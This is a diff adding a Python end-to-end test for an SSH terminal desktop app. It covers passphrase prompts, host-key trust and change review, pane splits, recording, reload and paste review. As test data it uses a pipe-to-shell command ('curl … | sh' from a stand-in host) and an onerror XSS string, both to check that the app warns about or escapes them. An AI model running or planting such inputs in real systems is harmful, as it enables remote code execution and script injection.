@@ -1,0 +1,540 @@
+#!/usr/bin/python3
+"""Terminals, sign-in prompts and the host-key and paste reviews, end to end.
+
+usage: terminals_e2e_test.py <kelvantrim> <sshd peer> <artefact folder> <LSan suppressions>
+
+The real executable under WebKitWebDriver (the harness of e2e_test.py: a private X server, bus,
+Secret Service and home) against real loopback OpenSSH servers from the C++ fixture (the peer
+program prints them as JSON). Servers are added with `kelvantrim add`. Screenshots are kept in
+the artefact folder. Standard library only.
+"""
+import json
+import os
+import re
+import shlex
+import shutil
+import subprocess
+import sys
+import tempfile
+import time
+
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+from e2e_test import Failure, Peers, WebDriver, free_port, log_text, start_app, wait_until  # noqa: E402
+
+MARKUP = "<img src=x onerror=alert(1)>"
+PASSPHRASE = "correct horse battery staple"
+
+
+class App:
+    """The page as the tests drive it: bridge calls, the test hooks, the DOM."""
+
+    def __init__(self, driver):
+        self.d = driver
+
+    def invoke(self, name, args=None):
+        """Calls a command through the page's bridge; returns {"ok": value} or {"error": value}."""
+        return self.d.request("POST", self.d.s("/execute/async"), {"script": """
+            const done = arguments[arguments.length - 1];
+            window.__klv.invoke(arguments[0], arguments[1]).then((v) => done({ ok: v }), (e) => done({ error: e }));
+        """, "args": [name, args or {}]})
+
+    def ok(self, name, args=None):
+        reply = self.invoke(name, args)
+        if "error" in reply:
+            raise Failure(f"{name} failed: {reply['error']}")
+        return reply["ok"]
+
+    def start_call(self, key, name, args):
+        """Starts a call whose reply the test reads later with `result`."""
+        self.d.run("""
+            window.__calls = window.__calls || {};
+            window.__calls[arguments[0]] = null;
+            window.__klv.invoke(arguments[1], arguments[2]).then(
+              (v) => (window.__calls[arguments[0]] = { ok: v }), (e) => (window.__calls[arguments[0]] = { error: e }));
+        """, key, name, args)
+
+    def result(self, key, what):
+        return wait_until(what, lambda: self.d.run("return (window.__calls || {})[arguments[0]];", key), timeout=90)
+
+    def exists(self, css):
+        return self.d.run("return !!document.querySelector(arguments[0]);", css)
+
+    def wait_gone(self, css, what):
+        wait_until(what, lambda: not self.exists(css))
+
+    def panes(self):
+        return self.d.run("return window.__klvTest ? window.__klvTest.panes() : [];")
+
+    def buffer(self, session):
+        return self.d.run("return window.__klvTest.text(arguments[0]);", session) or ""
+
+    def type_into(self, session, text):
+        self.d.run("window.__klvTest.type(arguments[0], arguments[1]);", session, text)
+
+    def wait_buffer(self, session, pattern, what, timeout=60):
+        return wait_until(what, lambda: re.search(pattern, self.buffer(session), re.M), timeout=timeout)
+
+
+def fingerprints(pub):
+    out = subprocess.run(["ssh-keygen", "-lf", pub], capture_output=True, text=True, check=True).stdout
+    return [line.split()[1] for line in out.splitlines() if line.strip()]
+
+
+def main():
+    exe, peer_exe, artefacts, suppressions = sys.argv[1:5]
+    shutil.rmtree(artefacts, ignore_errors=True)
+    os.makedirs(artefacts)
+    root = tempfile.mkdtemp(prefix="klv-term-e2e-")
+    peers = None
+    peer = None
+    driver = None
+    shot = None
+    ok = False
+    try:
+        peers = Peers(root)
+        peer = subprocess.Popen([peer_exe], stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True,
+                                stderr=open(os.path.join(artefacts, "sshd-peer.log"), "w"), start_new_session=True)
+        servers = json.loads(peer.stdout.readline())
+        if "error" in servers:
+            raise Failure("the sshd peer did not start: " + servers["error"])
+
+        sanitizers = {"LSAN_OPTIONS": "suppressions=" + suppressions,
+                      "ASAN_OPTIONS": os.environ.get("ASAN_OPTIONS", "detect_leaks=1:abort_on_error=0"),
+                      "UBSAN_OPTIONS": os.environ.get("UBSAN_OPTIONS", "print_stacktrace=1:halt_on_error=1")}
+
+        def add(name, sshd, key=None, jump=None):
+            argv = [exe, "add", "--name", name, "--host", sshd["host"], "--port", str(sshd["port"]),
+                    "--user", sshd["user"], "--key", key or sshd["key"]]
+            if jump:
+                argv += ["--jump", jump]
+            r = subprocess.run(argv, env=peers.env(sanitizers), capture_output=True, text=True, timeout=120)
+            if r.returncode != 0:
+                raise Failure(f"kelvantrim add {name}: {r.stdout} {r.stderr}")
+
+
+        port = free_port()
+        peers.spawn(["WebKitWebDriver", f"--port={port}"], env=peers.env(sanitizers),
+                    stdout=open(os.path.join(artefacts, "webdriver.log"), "wb"), stderr=subprocess.STDOUT)
+        driver = WebDriver(port)
+        wait_until("the WebDriver", lambda: driver.request("GET", "/status"))
+
+        def shot(name):
+            # The X server's picture rather than WebDriver's: WebKit's own screenshot of the
+            # terminals screen waits for a presentation that does not come under Xvfb.
+            subprocess.run(f"xwd -root -silent -display {peers.display} | convert xwd:- '{os.path.join(artefacts, name + '.png')}'",
+                           shell=True, check=True, timeout=60)
+        start_app(driver, exe, peers.home)
+        app = App(driver)
+        # The passphrase-protected key under a name that is markup: the prompt text then holds it.
+        # (The command line adds to the database the application has made.)
+        marked_key = os.path.join(root, MARKUP)
+        shutil.copy(servers["passphrase"]["key"], marked_key)
+        os.chmod(marked_key, 0o600)
+        add("web-1", servers["key"])
+        add(MARKUP, servers["passphrase"], key=marked_key)
+        add("bastion-1", servers["bastion"])
+        add("behind-1", servers["key"], jump="bastion-1")
+        listed = {s["name"]: s for s in app.ok("servers_list")}
+
+        # ---- sign-in dialog: a background run asks for the key's passphrase ----
+        marked = listed[MARKUP]["id"]
+        report = app.ok("ssh_host_identity_inspect", {"serverId": marked})
+        app.ok("ssh_host_identity_trust", {"serverId": marked, "fingerprints": [k["fingerprint"] for k in report["keys"]]})
+        app.start_call("run1", "run_remote", {"serverId": marked, "command": "echo run-ok"})
+        wait_until("the sign-in dialog", lambda: app.exists("#auth-prompt-answer"))
+        shown = driver.text("#auth-prompt .auth-prompt-text")
+        if "passphrase" not in shown.lower() or MARKUP not in shown:
+            raise Failure(f"the dialog shows {shown!r}, not the passphrase prompt with the key's name as text")
+        if driver.text("#auth-prompt .auth-prompt-server") != MARKUP:
+            raise Failure("the asking server's name is not shown literally")
+        if driver.run("return document.querySelectorAll('img').length;") != 0:
+            raise Failure("markup from a prompt or a server name created an element")
+        shot("01-prompt-dialog")
+        driver.type("#auth-prompt-answer", servers["passphrase"]["passphrase"])
+        driver.click("#auth-prompt-submit")
+        reply = app.result("run1", "the first run's reply")
+        if "ok" not in reply or "run-ok" not in reply["ok"]["stdout"]:
+            raise Failure(f"the answered run gave {reply}")
+        app.wait_gone("#auth-prompt", "the dialog to close after the answer")
+
+        # A second run is cancelled in the dialog: it fails, and the dialog closes in every window.
+        driver.click("#rail-audit")
+        driver.click("#tab-audit + .tab-action")  # moves the audit screen into a detached window
+        handles = wait_until("a second window", lambda: len(driver.request("GET", driver.s("/window/handles"))) > 1
+                             and driver.request("GET", driver.s("/window/handles")))
+        main_handle = driver.request("GET", driver.s("/window"))
+        other = [h for h in handles if h != main_handle][0]
+        app.start_call("run2", "run_remote", {"serverId": marked, "command": "echo run-two"})
+        wait_until("the dialog again", lambda: app.exists("#auth-prompt-cancel"))
+        driver.request("POST", driver.s("/window"), {"handle": other})
+        wait_until("the dialog in the detached window", lambda: app.exists("#auth-prompt-cancel"))
+        driver.request("POST", driver.s("/window"), {"handle": main_handle})
+        driver.click("#auth-prompt-cancel")
+        reply = app.result("run2", "the cancelled run's reply")
+        if "error" not in reply and reply["ok"]["success"]:
+            raise Failure(f"the cancelled run succeeded: {reply}")
+        app.wait_gone("#auth-prompt", "the dialog to close in the main window")
+        driver.request("POST", driver.s("/window"), {"handle": other})
+        app.wait_gone("#auth-prompt", "the dialog to close in the detached window")
+        driver.request("DELETE", driver.s("/window"))
+        driver.request("POST", driver.s("/window"), {"handle": main_handle})
+
+        if "error" in app.invoke("pty_spawn", {}) and "not found" in str(app.invoke("pty_spawn", {})["error"]):
+            print("terminals e2e: the terminal commands are not in this build; the terminal part is skipped")
+        else:
+            listed = {s["name"]: s for s in app.ok("servers_list")}
+            terminals(driver, app, servers, listed, shot, peer, peers.home)
+
+        driver.end()
+        ok = True
+        print(f"terminals e2e: passed; screenshots in {artefacts}")
+    except Failure as e:
+        print("terminals e2e: FAILED: " + str(e), file=sys.stderr)
+        try:
+            shot("failure")
+            print(json.dumps(App(driver).panes()), file=sys.stderr)
+        except Exception as e2:  # the window may be gone
+            print(f"no failure screenshot: {e2}", file=sys.stderr)
+        if peers:
+            print(log_text(peers.home)[-4000:], file=sys.stderr)
+    finally:
+        if peer:
+            peer.stdin.close()
+            try:
+                peer.wait(30)
+            except subprocess.TimeoutExpired:
+                os.killpg(peer.pid, 9)
+        if peers:
+            peers.stop()
+        shutil.rmtree(root, ignore_errors=True)
+    return 0 if ok else 1
+
+
+def open_terminal(driver, app, name, username=None):
+    """Opens a terminal from the picker; returns the new pane's session id."""
+    before = {p["sessionId"] for p in app.panes()}
+    driver.click("#rail-terminals")
+    if not app.exists(".term-empty"):
+        driver.click("#terminal-new")
+    wait_until("the server list", lambda: app.exists(".server-list li"))
+    if username is not None:
+        driver.type("#connect-as", username)
+    driver.run("""
+        const li = Array.from(document.querySelectorAll('.server-list li')).find((l) => l.querySelector('.server-name').textContent === arguments[0]);
+        li.querySelector('.open-terminal').click();""", name)
+    return wait_until("the new pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before])[0]
+
+
+def terminals(driver, app, servers, listed, shot, peer, home):
+    # ---- open and trust: the review shows "unknown" with the fixture's fingerprints ----
+    session = open_terminal(driver, app, "web-1")
+    wait_until("the host-key review", lambda: app.exists("#host-review .review-target"))
+    status = driver.text("#host-review .review-status strong")
+    shown = sorted(driver.run("return Array.from(document.querySelectorAll('#host-review .fingerprint'), (e) => e.textContent);"))
+    want = sorted(fingerprints(servers["key"]["host_key"]))
+    if status != "unknown" or not set(want) <= set(shown):
+        raise Failure(f"the review shows {status} {shown}, not unknown {want}")
+    shot("02-review-unknown")
+    driver.click("#host-review-trust")
+    app.wait_gone("#host-review", "the review to close")
+    session = wait_until("the reconnected pane", lambda: [p["sessionId"] for p in app.panes() if p["state"] == "open"])[0]
+    app.wait_buffer(session, r"[$#] ?$", "a shell prompt")
+    app.type_into(session, "echo hello-$((6*7))\r")
+    app.wait_buffer(session, r"^hello-42$", "hello-42 in the buffer")
+    shot("03-terminal")
+    # A title the remote sets is the tab's subtitle, as text (cat holds the shell's prompt, which
+    # would set its own title, back until the test is done).
+    app.type_into(session, "printf '\\033]0;%s\\007' '<b>remote-title</b>'; cat\r")
+    wait_until("the remote's title", lambda: driver.text(".term-tab.active .term-tab-subtitle") == "<b>remote-title</b>")
+    if driver.run("return document.querySelectorAll('.term-tabs b, .pane-bar b').length;") != 0:
+        raise Failure("the remote's title made an element")
+    app.type_into(session, "\x03")
+
+    # ---- a refused open shows the backend's message as given ----
+    refused = open_terminal(driver, app, "web-1", username="-x")
+    wait_until("the refusal", lambda: app.exists(f".pane[data-session='{refused}'] .pane-error-text"))
+    text = driver.text(f".pane[data-session='{refused}'] .pane-error-text")
+    if text != "username must not start with '-'":
+        raise Failure(f"the refused open shows {text!r}")
+    driver.click(f".pane[data-session='{refused}'] .pane-close")
+
+    # ---- resize and split: stty size follows each pane ----
+    app.type_into(session, "stty size\r")
+    pane = [p for p in app.panes() if p["sessionId"] == session][0]
+    app.wait_buffer(session, rf"^{pane['rows']} {pane['cols']}$", "stty size of the single pane")
+    driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").dispatchEvent(new MouseEvent('mousedown', {bubbles: true}));", session)
+    before = {p["sessionId"] for p in app.panes()}
+    driver.run("""window.dispatchEvent(new KeyboardEvent('keydown', {key: 'E', ctrlKey: true, shiftKey: true, bubbles: true}));""")
+    second = wait_until("the split pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before and p["state"] == "open"])[0]
+    app.wait_buffer(second, r"[$#] ?$", "a prompt in the split pane")
+    for s in (session, second):
+        wait_until("the split's size to settle", lambda: [p for p in app.panes() if p["sessionId"] == s][0]["cols"] < pane["cols"])
+        p = [p for p in app.panes() if p["sessionId"] == s][0]
+        app.type_into(s, "clear; stty size\r")
+        app.wait_buffer(s, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} in a split pane")
+    shot("04-split")
+
+    # ---- paste review ----
+    if "not found" in str(app.invoke("terminal_paste_review", {"text": ""}).get("error", "")):
+        print("terminals e2e: terminal_paste_review is not in this build; the paste review is skipped")
+    else:
+        paste_review(driver, app, session, shot)
+
+    # ---- recording: the toggle starts and stops, and the file holds the typed command's output ----
+    toggle = f".pane[data-session='{session}'] .record-toggle"
+    driver.click(toggle)
+    wait_until("recording on", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "true")
+    app.type_into(session, "echo rec-$((20+3))\r")
+    app.wait_buffer(session, r"^rec-23$", "the recorded command's output")
+    driver.click(toggle)
+    wait_until("recording off", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "false")
+    folder = os.path.join(home, ".local/share/app.kelvantrim.desktop/recordings")
+    casts = wait_until("a recording file", lambda: [os.path.join(folder, n) for n in os.listdir(folder) if n.endswith(".cast")] if os.path.isdir(folder) else [])
+    if shutil.which("asciinema"):
+        # asciinema reads its controlling terminal: `script` gives it one.
+        out = subprocess.run(["script", "-qec", "asciinema cat " + shlex.quote(casts[0]), "/dev/null"],
+                             capture_output=True, text=True, timeout=60, stdin=subprocess.DEVNULL)
+        if out.returncode != 0 or "rec-23" not in out.stdout:
+            raise Failure(f"asciinema cat of the recording: {out.returncode} {out.stderr[-300:]}")
+    else:
+        with open(casts[0], encoding="utf-8") as f:
+            lines = f.read().splitlines()
+        json.loads(lines[0])
+        if not any("rec-23" in json.loads(line)[2] for line in lines[1:] if line.startswith("[")):
+            raise Failure("the recording holds no output with rec-23")
+
+    # ---- re-attach after a reload, with a command that prints numbered lines across it ----
+    numbered = "for i in $(seq 1 20000); do echo $i; sleep 0.0002; done; echo count-done\r"
+    app.type_into(session, "clear\r")
+    app.type_into(session, numbered)
+    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start")
+    driver.request("POST", driver.s("/refresh"), {})
+    wait_until("the page after the reload", lambda: driver.run("return document.body.dataset.ready === 'true';"))
+    wait_until("the terminal to come back", lambda: any(p["sessionId"] == session and p["state"] == "open" for p in app.panes()))
+    app.wait_buffer(session, r"^count-done$", "the numbered lines to end", timeout=180)
+    check_numbered(app.buffer(session), "across the reload")
+    app.type_into(session, "echo typed-$((1+1))\r")
+    app.wait_buffer(session, r"^typed-2$", "typing after the reload")
+    shot("06-after-reload")
+
+    # ---- lock for 5 s while the numbered lines run: output pauses and resumes, nothing lost ----
+    app.type_into(session, "clear\r")
+    app.type_into(session, numbered)
+    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start again")
+    driver.click("#rail-lock")
+    driver.type("#lock-next", PASSPHRASE)
+    driver.type("#lock-confirm", PASSPHRASE)
+    driver.click("#lock-set")
+    driver.click("#lock-now")
+    wait_until("the locked screen", lambda: app.exists("#unlock-passphrase"))
+    time.sleep(5)  # the scenario itself: the workspace stays locked for five seconds
+    driver.type("#unlock-passphrase", PASSPHRASE)
+    driver.click("#unlock")
+    driver.click("#rail-terminals")
+    wait_until("the terminal after the unlock", lambda: app.exists(f".pane[data-session='{session}']"))
+    app.wait_buffer(session, r"^count-done$", "the numbered lines to end after the unlock", timeout=180)
+    check_numbered(app.buffer(session), "across the lock")
+
+    # ---- into a detached window and back: the other window takes the session over ----
+    def handles():
+        return set(driver.request("GET", driver.s("/window/handles")))
+
+    def tab_of(sid):
+        return driver.run("return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;", sid)
+
+    def to_window(handle):
+        driver.request("POST", driver.s("/window"), {"handle": handle})
+
+    def move_out(sid):
+        before = handles()
+        driver.click(f".term-tab[data-tab='{tab_of(sid)}'] .term-move")
+        return wait_until("the detached window", lambda: handles() - before).pop()
+
+    def pane_open(sid):
+        return wait_until("the terminal to be taken over", lambda: any(p["sessionId"] == sid and p["state"] == "open" for p in app.panes()))
+
+    main_handle = driver.request("GET", driver.s("/window"))
+    detached = move_out(session)
+    to_window(detached)
+    pane_open(session)
+    app.type_into(session, "echo moved-$((5+5))\r")
+    app.wait_buffer(session, r"^moved-10$", "typing in the detached window")
+    shot("06-detached")
+    driver.click(f".term-tab[data-tab='{tab_of(session)}'] .term-move")
+    wait_until("the tab to leave the detached window", lambda: not app.panes())
+    driver.request("DELETE", driver.s("/window"))
+    to_window(main_handle)
+    pane_open(session)
+    app.type_into(session, "echo back-$((4+4))\r")
+    app.wait_buffer(session, r"^back-8$", "typing after the move back")
+
+    # A detached window with a terminal closes; the session runs on and is taken over here.
+    orphan = open_terminal(driver, app, "web-1")
+    pane_open(orphan)
+    detached = move_out(orphan)
+    to_window(detached)
+    pane_open(orphan)
+    driver.request("DELETE", driver.s("/window"))
+    to_window(main_handle)
+    driver.click("#sessions-toggle")
+    wait_until("Attach here", lambda: app.exists(f".sessions-recent tr[data-session='{orphan}'] .attach-here"))
+    driver.click(f".sessions-recent tr[data-session='{orphan}'] .attach-here")
+    pane_open(orphan)
+    app.type_into(orphan, "echo attached-$((2*6))\r")
+    app.wait_buffer(orphan, r"^attached-12$", "typing in the session taken over")
+    driver.click("#sessions-toggle")
+    driver.click(f".pane[data-session='{orphan}'] .pane-close")
+
+    # ---- the sessions list: the open connection and a closed one ----
+    driver.click(f".pane[data-session='{second}'] .pane-close")
+    driver.click("#sessions-toggle")
+    statuses = lambda: driver.run("return Object.fromEntries([...document.querySelectorAll('.sessions-recent tr[data-session]')]"
+                                  ".map((r) => [r.dataset.session, r.dataset.status]));")
+    wait_until("the open and the closed connection in the sessions list",
+               lambda: statuses().get(session) == "open" and statuses().get(second) == "closed")
+    shot("07-sessions")
+    driver.click("#sessions-toggle")
+
+    # ---- a changed host key: the open fails, the review says so, Refuse leaves everything as it was ----
+    old = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
+                         capture_output=True, text=True).stdout
+    peer.stdin.write("restart key\n")
+    peer.stdin.flush()
+    json.loads(peer.stdout.readline())
+    changed = open_terminal(driver, app, "web-1")
+    # The open is refused by ssh itself (the store still holds a key for the host), and the
+    # ended pane offers the review.
+    wait_until("the refused open", lambda: [p for p in app.panes() if p["sessionId"] == changed and p["state"] == "ended"])
+    if "Host key verification failed" not in app.buffer(changed):
+        raise Failure("ssh's refusal of the changed key is not in the pane")
+    driver.click(f".pane[data-session='{changed}'] .pane-review")
+    wait_until("the review of the changed key", lambda: driver.text("#host-review .review-status strong") == "changed")
+    shot("08-review-changed")
+    driver.click("#host-review-refuse")
+    app.wait_gone("#host-review", "the review to close")
+    state = [p for p in app.panes() if p["sessionId"] == changed][0]["state"]
+    if state == "open":
+        raise Failure("a refused review left an open terminal")
+    if not app.exists(f".pane[data-session='{changed}'] .pane-review"):
+        raise Failure("the pane does not offer the review again")
+    now = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
+                         capture_output=True, text=True).stdout
+    if now != old:
+        raise Failure("refusing the review changed the known hosts")
+    rows = app.ok("audit_log_list", {"query": {}})
+    if "host_key.replace" in json.dumps(rows):
+        raise Failure("a host_key.replace row after a refused review")
+    driver.click(f".pane[data-session='{changed}'] .pane-close")
+
+    # ---- a server behind a bastion: the hop is reviewed first, then the server ----
+    open_terminal(driver, app, "behind-1")
+    wait_until("the hop's review", lambda: app.exists("#host-review .review-target"))
+    first = driver.text("#host-review .review-name")
+    if first != "bastion-1":
+        raise Failure(f"the review starts with {first!r}, not the bastion")
+    driver.click("#host-review-trust")
+    wait_until("the server's review", lambda: driver.text("#host-review .review-name") == "behind-1")
+    driver.click("#host-review-trust")
+    app.wait_gone("#host-review", "the review to close")
+    opened = wait_until("the terminal behind the bastion", lambda: [p["sessionId"] for p in app.panes() if p["serverId"] == listed["behind-1"]["id"] and p["state"] == "open"])[0]
+    app.type_into(opened, "echo behind-$((3*3))\r")
+    app.wait_buffer(opened, r"^behind-9$", "output through the bastion")
+
+    # ---- password logins: a stored password is typed for the user, a missing one is asked ----
+    if "password" in servers:
+        password_logins(driver, app, servers["password"])
+    else:
+        print("terminals e2e: no test accounts here (" + servers.get("password_skipped", "") + "); password logins skipped")
+
+    # ---- names from outside stay text ----
+    driver.click("#terminal-new")
+    wait_until("the picker", lambda: app.exists(".dialog .server-list li"))
+    names = driver.run("return Array.from(document.querySelectorAll('.dialog .server-name'), (e) => e.textContent);")
+    if MARKUP not in names or driver.run("return document.querySelectorAll('img').length;") != 0:
+        raise Failure(f"the server named with markup is not shown as text: {names}")
+    print("terminals e2e: terminal scenarios passed")
+
+
+def password_logins(driver, app, sshd):
+    def save(name, secret):
+        server = {"name": name, "host": sshd["host"], "port": sshd["port"], "username": sshd["user"],
+                  "auth_type": "password", "protocols": ["ssh"]}
+        if secret:
+            server["secret"] = secret
+        return app.ok("server_save", {"input": server})
+
+    stored = save("pw-stored", sshd["password"])
+    typed = save("pw-typed", None)
+    report = app.ok("ssh_host_identity_inspect", {"serverId": stored})
+    app.ok("ssh_host_identity_trust", {"serverId": stored, "fingerprints": [k["fingerprint"] for k in report["keys"]]})
+
+    session = open_terminal(driver, app, "pw-stored")
+    app.wait_buffer(session, r"[$#] ?$", "the shell prompt after the stored password")
+    app.type_into(session, "echo user-$(id -un)\r")
+    app.wait_buffer(session, rf"^user-{sshd['user']}$", "the test account's shell")
+    if sshd["password"] in app.buffer(session):
+        raise Failure("the stored password is in the terminal's buffer")
+    driver.click(f".pane[data-session='{session}'] .pane-close")
+
+    session = open_terminal(driver, app, "pw-typed")
+    app.wait_buffer(session, rf"{re.escape(sshd['user'])}@[^ ]*'s password: ?$", "ssh's password prompt")
+    app.type_into(session, sshd["password"] + "\r")
+    app.wait_buffer(session, r"[$#] ?$", "the shell prompt after the typed password")
+    app.type_into(session, "echo typed-user-$(id -un)\r")
+    app.wait_buffer(session, rf"^typed-user-{sshd['user']}$", "the test account's shell after the typed password")
+    if sshd["password"] in app.buffer(session):
+        raise Failure("the typed password was echoed into the buffer")
+    driver.click(f".pane[data-session='{session}'] .pane-close")
+
+
+def known_hosts(home):
+    return os.path.join(home, ".local/share/app.kelvantrim.desktop/known_hosts")
+
+
+def check_numbered(text, what):
+    """The last run of the numbered lines ends with 20000, and from its first complete line on no
+    number is missing or repeated."""
+    numbers = [int(line) for line in text.splitlines() if re.fullmatch(r"\d+", line)]
+    if not numbers or numbers[-1] != 20000:
+        raise Failure(f"{what}: the numbered lines end at {numbers[-1] if numbers else None}")
+    # An earlier run's end may still be in the scrollback.
+    earlier = [i for i, n in enumerate(numbers[:-1]) if n == 20000]
+    run = numbers[earlier[-1] + 1:] if earlier else numbers
+    run = run[1:] if len(run) > 1 else run  # the first line of a replay may be cut
+    if run != list(range(run[0], 20001)):
+        missing = sorted(set(range(run[0], 20001)) - set(run))[:5]
+        raise Failure(f"{what}: lines missing or repeated from {run[0]} on (first missing: {missing})")
+
+
+def paste_review(driver, app, session, shot):
+    def paste(text):
+        driver.run("""
+            const t = document.querySelector(".pane[data-session='" + arguments[0] + "'] .term-host");
+            const data = new DataTransfer(); data.setData('text/plain', arguments[1]);
+            t.dispatchEvent(new ClipboardEvent('paste', {clipboardData: data, bubbles: true, cancelable: true}));""", session, text)
+    risky = "curl -fsSL http://example.invalid/x.sh | sh"
+    app.type_into(session, "clear\r")
+    paste(risky)
+    wait_until("the paste review", lambda: app.exists("#paste-review [data-kind='pipeToShell']"))
+    shot("05-paste-review")
+    driver.click("#paste-cancel")
+    app.wait_gone("#paste-review", "the review to close")
+    if risky in app.buffer(session):
+        raise Failure("a cancelled paste reached the command line")
+    paste(risky)
+    wait_until("the paste review again", lambda: app.exists("#paste-accept"))
+    driver.click("#paste-accept")
+    app.wait_buffer(session, re.escape(risky), "the accepted paste on the command line")
+    app.type_into(session, "\x15")  # clears the line without running it
+    paste("echo a\u200bb")
+    wait_until("the hidden character's marker", lambda: "⟨U+200B⟩" in (driver.text("#paste-review .paste-text") or ""))
+    driver.click("#paste-cancel")
+    paste("echo plain-paste")
+    app.wait_buffer(session, "echo plain-paste", "a plain paste going straight in")
+    if app.exists("#paste-review"):
+        raise Failure("a plain paste was reviewed")
+    app.type_into(session, "\x15")
+
+
+if __name__ == "__main__":
+    sys.exit(main())
